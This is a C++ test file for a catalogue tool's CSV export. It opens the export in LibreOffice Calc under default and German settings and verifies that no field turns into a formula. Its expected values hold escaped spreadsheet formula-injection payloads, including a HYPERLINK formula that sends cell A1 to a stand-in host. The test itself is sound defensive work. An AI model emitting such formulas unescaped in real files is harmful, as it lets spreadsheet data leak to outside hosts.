// SPDX-License-Identifier: GPL-3.0-or-later
// The export opened in LibreOffice Calc, as a librarian opens it: with Calc's default
// CSV settings and with the German ones. No field may become a formula, and the
// guarded fields must read as the texts they are. Skipped where Calc is not installed.

#include <quazip/quazipfile.h>
#include <QProcess>
#include <QStandardPaths>
#include <QXmlStreamReader>

#include "tests/tool/run.h"

namespace {

using tooltest::Result;

struct Cells {
    std::vector<std::string> texts;  // every cell's text, row by row
    int formulas = 0;                // cells that hold a formula
};

// The cells of the first sheet of an .ods file.
Cells cellsOf(const std::string& ods) {
    QuaZipFile content(QString::fromStdString(ods), "content.xml");
    Cells cells;
    if (!content.open(QIODevice::ReadOnly)) return cells;
    QXmlStreamReader xml(&content);
    while (!xml.atEnd()) {
        if (xml.readNext() != QXmlStreamReader::StartElement) continue;
        if (xml.name() == u"table-cell") {
            if (xml.attributes().hasAttribute("table:formula")) ++cells.formulas;
        } else if (xml.name() == u"p") {
            // A tab in a cell is an element of its own, as are runs of blanks.
            QString text;
            while (!(xml.readNext() == QXmlStreamReader::EndElement && xml.name() == u"p")) {
                if (xml.isCharacters()) text += xml.text();
                if (xml.isStartElement() && xml.name() == u"tab") text += '\t';
                if (xml.isStartElement() && xml.name() == u"s") {
                    const auto count = xml.attributes().value("text:c");
                    text += QString(count.isEmpty() ? 1 : count.toInt(), ' ');
                }
            }
            cells.texts.push_back(text.toStdString());
        }
    }
    return cells;
}

class Calc : public tooltest::Tool {
  protected:
    void SetUp() override {
        soffice = QStandardPaths::findExecutable("soffice").toStdString();
        if (soffice.empty()) GTEST_SKIP() << "LibreOffice (soffice) is not installed";
        catalogue("k.lit", {.passwort = tooltest::scrambled("geheim")},
                  {tooltest::formulaFields()});
    }

    // Exports with the options, opens the CSV in Calc with the CSV filter's options
    // and gives the cells it made.
    Cells openedInCalc(std::vector<std::string> options, const std::string& filter) {
        options.insert(options.begin(), {"--password-stdin", "export", "--output", "k.csv"});
        options.push_back("k.lit");
        const Result r = tool(options, "geheim\n");
        EXPECT_EQ(r.exit, 0) << r.err;
        QProcess calc;
        calc.setWorkingDirectory(QString::fromStdString(dir.path().string()));
        // A profile of its own, so that Calc runs beside any other Calc.
        calc.start(QString::fromStdString(soffice),
                   {"-env:UserInstallation=file://" +
                        QString::fromStdString((dir.path() / "profile").string()),
                    "--headless", "--infilter=CSV:" + QString::fromStdString(filter),
                    "--convert-to", "ods", "--outdir", "out", "k.csv"});
        calc.waitForFinished(120000);
        EXPECT_TRUE(exists("out/k.ods")) << calc.readAllStandardError().toStdString();
        return cellsOf(dir.file("out/k.ods"));
    }

    std::string soffice;
};

TEST_F(Calc, NoFieldBecomesAFormulaAndEachStaysItsText) {
    struct Case {
        const char* what;
        std::vector<std::string> options;
        const char* filter;  // separator, quote, UTF-8, first line, column types, language
    } const cases[] = {
        {"default settings", {}, "44,34,76,1"},
        {"German settings", {"--separator", ";", "--bom", "--crlf"}, "59,34,76,1,,1031"},
        {"German settings, all quoted",
         {"--separator", ";", "--bom", "--crlf", "--quote-all"},
         "59,34,76,1,,1031"},
    };
    for (const auto& c : cases) {
        const Cells cells = openedInCalc(c.options, c.filter);
        EXPECT_EQ(cells.formulas, 0) << c.what;
        for (const char* text :
             {"'=HYPERLINK(\"http://x.example/?\"&A1;\"klick\")", "'+49 30 1234", "'-1+1",
              "'@SUMME(1;2)", "'\t=1+1", "''Tis", "'''", "'=1+1", "'@1", "'=2*3"})
            EXPECT_NE(std::find(cells.texts.begin(), cells.texts.end(), text), cells.texts.end())
                << c.what << ": " << text;
        std::filesystem::remove_all(dir.path() / "out");
    }
}

}  // namespace
